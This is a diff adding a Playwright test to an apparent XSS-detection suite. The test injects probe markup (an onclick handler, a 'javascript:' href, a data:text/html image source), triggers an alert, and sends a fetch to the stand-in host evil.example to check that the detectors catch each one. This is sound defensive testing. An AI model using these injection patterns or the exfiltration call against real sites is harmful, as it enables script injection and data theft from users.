@@ -171,6 +171,36 @@ test.describe('hostile texts and markup without the CSP', () => {
   for (const row of PAGES) {
     test(rowName(row), ({ page, server }) => runRow(page, server.url, row, 1));
   }
+
+  test('the detectors see a payload that runs, a bad attribute and a request that leaves', async ({
+    page,
+    server,
+  }) => {
+    const { executions, leaks } = await arm(page, server.url, 1);
+    const row = PAGES[0];
+    await openInHost(page, row.address);
+    const frame = contentFrame(page, false);
+    await expect(page.frameLocator('iframe[name="main"]').locator(row.element)).toBeVisible();
+    await frame.evaluate(() => {
+      const probe = document.createElement('a');
+      probe.setAttribute('onclick', 'x');
+      probe.setAttribute('href', ' JavaScript:x');
+      document.body.append(probe);
+      const picture = document.createElement('img');
+      picture.setAttribute('src', 'data:text/html,x');
+      document.body.append(picture);
+      (top as unknown as { __pwned: (id: string) => void }).__pwned('probe');
+      alert('probe');
+      void fetch('https://evil.example/probe').catch(() => undefined);
+    });
+    expect(await unsafeMarkup(frame)).toEqual([
+      '<a onclick>',
+      '<a href=" JavaScript:x">',
+      '<img src="data:text/html,x">',
+    ]);
+    await expect.poll(() => executions).toEqual(['probe', 'dialog alert: probe']);
+    await expect.poll(() => leaks).toEqual(['https://evil.example/probe']);
+  });
 });
 
 interface Answers {
